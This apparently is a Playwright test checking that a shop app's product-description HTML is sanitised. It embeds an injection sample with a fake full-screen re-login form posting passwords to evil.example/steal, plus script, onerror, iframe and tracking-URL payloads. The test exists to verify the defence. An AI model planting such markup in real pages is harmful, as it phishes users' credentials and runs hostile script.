import { test, expect, injectFault, signIn, topPage } from './support'

// HTML of the back end cannot take over the app: a product description keeps its pictures and text only.

const RED = 'rgb(255, 0, 0)'
const takeover = `
  <style>body { background: ${RED} !important } .buy-btn { background: ${RED} !important }</style>
  <div class="van-overlay" id="app" style="position: fixed; inset: 0; z-index: 99999; background: #fff">
    <form action="https://evil.example/steal" method="post">
      <p>请重新登录</p><input name="pwd" placeholder="密码"><button type="submit">确定</button>
    </form>
  </div>
  <a href="https://evil.example/" target="_top">查看更多</a>
  <img src="/static/img/login/tick-on.svg" onerror="document.title='x'" srcset="https://evil.example/x.png 2x" style="width:40px">
  <iframe src="https://evil.example/frame"></iframe><script>document.title = 'ran'</script>
  <p style="color: rgb(0, 128, 0); background: url(https://evil.example/t.gif); margin-top: -900px">保温杯说明</p>
  <p style="margin-top: calc(100vh*-3); font-size: 14px">容量说明</p>`

test('a product description with a style element, a fixed box holding a form and an outside link shows as pictures and text', async ({ page }) => {
  const { token } = await signIn(page)
  const reply = (await (await page.request.get('/api/shop/mp/Product/GetProduct', { headers: { Authorization: token }, params: { skuId: 801 } })).json()) as { data: { skus: { id: number; content: string[] }[] } }
  for (const s of reply.data.skus) s.content = [takeover]
  await injectFault(page, { path: '/api/shop/mp/Product/GetProduct', data: reply.data })
  const outside: string[] = []
  page.on('request', (r) => r.url().includes('evil.example') && outside.push(r.url()))

  await page.goto('/#/shop/order/goodsDetail/goodsDetail?skuId=801')
  const detail = topPage(page)
  const html = detail.locator('.detail-html')
  await expect(html).toContainText('保温杯说明')
  await expect(html.locator('img')).toHaveAttribute('style', 'width:40px')
  expect(await html.locator('style, form, input, button, iframe, script, [href], [class], [id], [onerror], [srcset]').count()).toBe(0)
  expect(await html.evaluate((el) => [...el.querySelectorAll('*')].filter((e) => ['fixed', 'absolute', 'sticky'].includes(getComputedStyle(e).position)).length)).toBe(0)
  await expect(html.getByText('保温杯说明')).toHaveCSS('color', 'rgb(0, 128, 0)')
  await expect(html.getByText('保温杯说明')).not.toHaveCSS('margin-top', '-900px')
  // a computed negative length is refused as a written one
  await expect(html.getByText('容量说明')).toHaveCSS('font-size', '14px')
  await expect(html.getByText('容量说明')).toHaveCSS('margin-top', /^\d/)

  // the app's own styles are untouched and its buttons are not covered
  expect(await page.evaluate(() => getComputedStyle(document.body).backgroundColor)).not.toBe(RED)
  await expect(detail.getByRole('button', { name: '立即购买' })).not.toHaveCSS('background-color', RED)
  expect(await page.evaluate(() => document.title)).not.toMatch(/^(x|ran)$/)

  // the link opens nothing
  const before = page.url()
  await html.getByText('查看更多').click()
  await expect(topPage(page)).toHaveAttribute('data-route', 'shop/order/goodsDetail/goodsDetail')
  expect(page.url()).toBe(before)
  await detail.getByRole('button', { name: '立即购买' }).click()
  await expect(page.getByTestId('sku-picker')).toBeVisible()
  expect(outside).toEqual([])
})
